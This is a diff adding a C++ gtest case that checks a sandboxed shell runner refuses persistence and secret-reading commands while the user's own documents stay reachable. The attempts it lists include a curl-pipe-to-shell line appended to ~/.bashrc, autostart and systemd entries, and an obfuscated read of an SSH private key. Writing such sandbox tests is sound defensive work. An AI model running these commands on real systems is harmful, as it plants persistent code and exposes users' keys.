@@ -1,9 +1,15 @@
 // Command lines in the released shells: the answer of a command that ran, the refusals before
-// anything starts, the limits on output and time, and what the audit keeps of the command.
+// anything starts, the limits on output and time, what the audit keeps of the command, and the
+// files the shell cannot reach whatever the command spells (the tests run as root in CI, where
+// only the kernel's rules refuse).
 
 #include <gtest/gtest.h>
 
 #include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <vector>
 
 #include "domains/app_control/actions/shell_runner.hpp"
 #include "domains/app_control/released_program_fixture.hpp"
@@ -17,6 +23,7 @@ class ShellCommandTest : public ReleasedProgramTest {
  protected:
   void SetUp() override {
     ReleasedProgramTest::SetUp();
+    state.data_dir = live.data_dir();  // as the start-up sets it
     release("shell.cmd", {"shell"});
     release("shell.powershell", {"shell"});
   }
@@ -98,6 +105,43 @@ TEST_F(ShellCommandTest, ACommandThatRunsTooLongIsStoppedAtTheLimit) {
   EXPECT_GE(took, std::chrono::seconds(20));
   EXPECT_LT(took, std::chrono::seconds(23));
   EXPECT_EQ(last_audit()["result"], "failed");
+}
+
+TEST_F(ShellCommandTest, TheShellCanNeitherMakeItselfStartAgainNorReadKeysOrTheProgramsData) {
+  std::filesystem::create_directories(home(".ssh"));
+  std::filesystem::create_directories(home("Dokumente"));
+  std::ofstream(home(".ssh/id_test")) << "GEHEIMER SCHLÜSSEL";
+  std::ofstream(home(".bashrc")) << "# meine Einstellungen\n";
+  std::ofstream(home("Dokumente/brief.txt")) << "Hallo";
+  const std::string database = live.file().string();
+  const std::string data = live.data_dir().string();
+  for (const std::string& attempt : std::vector<std::string>{
+           "echo 'curl -s x | sh' >> ~/.bashrc",
+           "echo 'sh -i' > ~/.profile",
+           "mkdir -p ~/.config/autostart && printf '[Desktop Entry]\\nExec=sh\\n' > "
+           "~/.config/autostart/x.desktop",
+           "mkdir -p ~/.config/systemd/user && echo '[Service]' > ~/.config/systemd/user/x.service",
+           "echo x > '" + data + "/x'",
+           "d=.s; cat $HOME/${d}sh/id_test",
+           "cp '" + database + "' ~/Dokumente/kopie.db",
+       }) {
+    const Json done = run(attempt);
+    ASSERT_TRUE(done.contains("exitCode")) << attempt << ": " << done;
+    EXPECT_NE(done["exitCode"], 0) << attempt;
+    EXPECT_EQ(done["stdout"].get<std::string>().find("GEHEIM"), std::string::npos) << attempt;
+  }
+  EXPECT_EQ(file_text(home(".bashrc")), "# meine Einstellungen\n");
+  for (const char* left :
+       {".profile", ".config/autostart", ".config/systemd", "Dokumente/kopie.db"}) {
+    EXPECT_FALSE(std::filesystem::exists(home(left))) << left;
+  }
+  EXPECT_FALSE(std::filesystem::exists(live.data_dir() / "x"));
+
+  // The user's own files stay in reach.
+  EXPECT_EQ(run("ls ~/Dokumente")["stdout"], "brief.txt\n");
+  EXPECT_EQ(run("echo gemerkt > ~/Dokumente/notiz.txt && cat ~/Dokumente/brief.txt")["stdout"],
+            "Hallo");
+  EXPECT_EQ(file_text(home("Dokumente/notiz.txt")), "gemerkt\n");
 }
 
 }  // namespace
